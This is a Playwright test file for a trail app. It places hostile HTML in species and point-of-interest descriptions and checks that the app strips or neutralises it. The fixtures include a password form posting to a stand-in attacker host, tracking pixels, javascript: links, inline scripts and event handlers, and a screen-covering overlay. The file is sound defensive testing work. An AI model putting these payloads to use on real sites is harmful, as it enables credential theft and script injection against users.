import type { Locator, Page } from '@playwright/test';
import { contentFile, elements, expect, followLink, homeShown, test } from './fixtures';

const DATA_EN = 'SQL/App_Trail_Data_2057.sql';
/**
 * Every remote address in the pieces starts with this prefix, so one prefix test at the end covers
 * all of them.
 */
const EVIL = 'https://evil.example/';

type Check = (page: Page, description: Locator) => Promise<void>;

/**
 * Reads the calls recorded by the `window.open` replacement that the test installs; each entry is
 * the argument list of one call.
 */
const opened = (page: Page) =>
  page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened);
/**
 * Stays undefined unless a script or handler from the markup has run; the value it sets names
 * which one.
 */
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran?: string }).__ran);

/** The tap of an element's middle lands on it (nothing lies over it). */
const reachable = (el: Locator) =>
  el.evaluate((e) => {
    const r = e.getBoundingClientRect();
    const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
    // A hit inside a shadow tree is reported as its host, so the inner button of an `ion-button`
    // arrives as the element itself. The other two tests accept ordinary children and nodes of its
    // shadow root.
    return !!hit && (e === hit || e.contains(hit) || e.shadowRoot?.contains(hit) === true);
  });

/**
 * One hostile description, made of these pieces, shown on the species and the point screens.
 * Each piece comes with what the screen must make of it.
 */
const CASES: [string, string, Check][] = [
  [
    'a link to another host opens outside the app; the app stays',
    `<p><a href="${EVIL}phish">Off-host</a></p>`,
    async (page, d) => {
      const before = await elements(page);
      await d.getByRole('link', { name: 'Off-host' }).click();
      // Compares the entire list, so this must remain the first case that opens anything.
      expect(await opened(page)).toEqual([[`${EVIL}phish`, '_blank', 'noopener']]);
      // The page still being on the app's own host shows that the link did not navigate it away.
      expect(new URL(page.url()).host).toBe(new URL(test.info().project.use.baseURL!).host);
      expect(await elements(page)).toEqual(before);
    },
  ],
  [
    'mail and phone links go the same way',
    '<p><a href="mailto:ranger@velmora.example">Mail</a> <a href="tel:+351200000000">Phone</a></p>',
    async (page, d) => {
      await d.getByRole('link', { name: 'Mail' }).click();
      await d.getByRole('link', { name: 'Phone' }).click();
      // The previous case left its entry in the list, so only the last two are looked at, and of
      // each only the address.
      expect((await opened(page)).slice(-2).map((o) => o[0])).toEqual([
        'mailto:ranger@velmora.example',
        'tel:+351200000000',
      ]);
    },
  ],
  [
    'a link into the app or to a script is inert',
    '<p><a href="/home?id=2">Inside</a> <a href="javascript:window.__ran=\'link\'">Run</a></p>',
    async (page, d) => {
      // Opened addresses, screen stack and page address are taken together before the clicks and
      // must be unchanged afterwards. The fixed pause is needed because there is no event to wait
      // for when nothing should happen.
      const before = [await opened(page), await elements(page), page.url()];
      // Found by tag and text instead of by the link role, because an anchor that has lost its
      // `href` no longer has that role.
      await d.locator('a', { hasText: 'Inside' }).click();
      await d.locator('a', { hasText: 'Run' }).click();
      await page.waitForTimeout(300);
      expect([await opened(page), await elements(page), page.url()]).toEqual(before);
      expect(await ran(page)).toBeUndefined();
    },
  ],
  [
    'style elements are gone and cannot hide or freeze the app',
    '<p>Before the style</p><style>*{pointer-events:none!important} page-navbar{display:none}</style>' +
      `<style>@import url(${EVIL}x.css);</style>`,
    async (page, d) => {
      await expect(d.locator('style')).toHaveCount(0);
      const bar = page.locator('page-navbar').last();
      await expect(bar).toBeVisible();
      expect(await reachable(bar.locator('.cell').first())).toBe(true);
    },
  ],
  [
    'form controls and an open dialog are gone',
    `<form action="${EVIL}steal" method="post"><input type="password" name="p">` +
      '<button>Send</button><select><option>One</option></select><textarea>Typed</textarea></form>' +
      '<dialog open>Dialog</dialog>',
    async (_page, d) => {
      await expect(d.locator('form, input, button, select, option, textarea, dialog')).toHaveCount(
        0,
      );
    },
  ],
  [
    // (the off-host link above keeps its address: it opens outside the app)
    'remote media of every form is never requested; colours stay',
    `<img alt="pixel" src="${EVIL}pixel.png">` +
      `<img alt="inline" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="${EVIL}a.png 2x">` +
      `<video poster="${EVIL}poster.png" src="${EVIL}v.mp4"></video><audio src="${EVIL}a.mp3"></audio>` +
      `<table background="${EVIL}bg.png"><tr><td background="${EVIL}td.png">Cell</td></tr></table>` +
      `<p style="color: rgb(1, 2, 3); background: rgb(4, 5, 6) url(${EVIL}bg.png)">Tinted</p>`,
    async (_page, d) => {
      // Lists each attribute, on the description and everything inside it, that still mentions the
      // outside host, for example "IMG src". The `href` of a link is exempt. The prefix is passed
      // in as an argument because the function runs in the page and cannot see the constants of
      // the test.
      const outside = await d.evaluate(
        (root, evil) =>
          [root, ...root.querySelectorAll('*')].flatMap((e) =>
            [...e.attributes]
              .filter((a) => a.value.includes(evil) && !(e.tagName === 'A' && a.name === 'href'))
              .map((a) => `${e.tagName} ${a.name}`),
          ),
        EVIL,
      );
      expect(outside).toEqual([]);
      // The embedded image keeps its source, although the `srcset` beside it, caught by the list
      // above, must go.
      await expect(d.getByAltText('inline')).toHaveAttribute('src', /^data:image\/gif/);
      const tinted = d.locator('p', { hasText: 'Tinted' });
      await expect(tinted).toHaveCSS('color', 'rgb(1, 2, 3)');
      await expect(tinted).toHaveCSS('background-color', 'rgb(4, 5, 6)');
      // The `background` shorthand carried a colour and an address: the colour has to survive and
      // the image has to be dropped.
      await expect(tinted).toHaveCSS('background-image', 'none');
    },
  ],
  [
    'a fixed overlay stays in its place and covers nothing',
    '<div style="position: fixed; inset: 0; z-index: 99999; transform: translateY(-50px); ' +
      'background-color: rgb(200, 0, 0); font-weight: 700">Overlay</div>',
    async (page, d) => {
      const overlay = d.getByText('Overlay', { exact: true });
      await expect(overlay).toHaveCSS('position', 'static');
      await expect(overlay).toHaveCSS('z-index', 'auto');
      await expect(overlay).toHaveCSS('transform', 'none');
      await expect(overlay).toHaveCSS('background-color', 'rgb(200, 0, 0)');
      await expect(overlay).toHaveCSS('font-weight', '700');
      expect(await reachable(page.locator('page-navbar').last().locator('.cell').first())).toBe(
        true,
      );
    },
  ],
  [
    'scripts and handlers never run',
    `<script>window.__ran = 'script'</script><img alt="broken" src="x" onerror="window.__ran = 'error'">` +
      `<p onclick="window.__ran = 'click'">Tap me</p>`,
    async (page, d) => {
      await d.locator('p', { hasText: 'Tap me' }).click();
      // The image's error event arrives some time after the markup is inserted, so the result is
      // read after a pause.
      await page.waitForTimeout(300);
      expect(await ran(page)).toBeUndefined();
      await expect(d.locator('script, [onclick], [onerror]')).toHaveCount(0);
    },
  ],
  [
    'a downloaded image, named as the content server knows it, shows from its stored copy',
    '<img alt="relative" src="Flora/1.jpg"><img alt="absolute" src="__CONTENT__Flora/1.jpg">',
    async (page, d) => {
      // Both spellings, relative and with the server's address, must lead to the same local file.
      const stored = new URL('/local/species/1.jpg', page.url()).href;
      await expect(d.getByAltText('relative')).toHaveAttribute('src', stored);
      await expect(d.getByAltText('absolute')).toHaveAttribute('src', stored);
    },
  ],
];

/**
 * The record numbers in these links must match those in the UPDATE statements below: species 5 and
 * point 3.
 */
const SCREENS: [string, string, string][] = [
  ['species screen', '/home?codEsp=5', 'page-species .description'],
  ['point-of-interest screen', '/home?id=3', 'page-poi .description'],
];

test.describe('content markup', () => {
  for (const [screen, link, selector] of SCREENS) {
    test(`on the ${screen}: keeps its looks and loses its reach`, async ({ page, scope, csp }) => {
      // Reading the markup makes the browser report the inline handlers it refuses to run.
      csp.allow(/^script-src-attr blocked inline/);
      // The content server's address is known only while the test runs, so the marker in the
      // pieces is replaced here.
      const html = CASES.map(([, piece]) => piece)
        .join('')
        .replaceAll('__CONTENT__', scope.url);
      // Doubling the single quotes keeps the HTML inside its SQL literal: 'link' becomes ''link''.
      const quoted = html.replace(/'/g, "''");
      await scope.set({
        [DATA_EN]: {
          body:
            contentFile(DATA_EN) +
            `\nUPDATE Species SET HTML_Code = '${quoted}' WHERE Id = 5;` +
            `\nUPDATE POI SET Long_Description = '${quoted}' WHERE Id = 3;\n`,
        },
      });
      const requested: string[] = [];
      // Attached before the first navigation, so no request made by the page is missed.
      page.on('request', (r) => requested.push(r.url()));
      // Runs before the page's own scripts on every load, so the app never sees the real
      // `window.open`. Returning null matches what the browser gives for a window opened with
      // `noopener`.
      await page.addInitScript(() => {
        const w = window as unknown as { __opened: unknown[][]; open: typeof window.open };
        w.__opened = [];
        w.open = (...args: unknown[]) => (w.__opened.push(args), null);
      });
      await page.goto('/');
      await homeShown(page);
      await followLink(page, link);
      const description = page.locator(selector);
      // Waits until the description has been filled in; several checks assert that something is
      // absent and would pass on an empty one.
      await expect(description).toContainText('Before the style');
      for (const [name, , check] of CASES) await test.step(name, () => check(page, description));
      expect(requested.filter((u) => u.startsWith(EVIL))).toEqual([]);
    });
  }
});
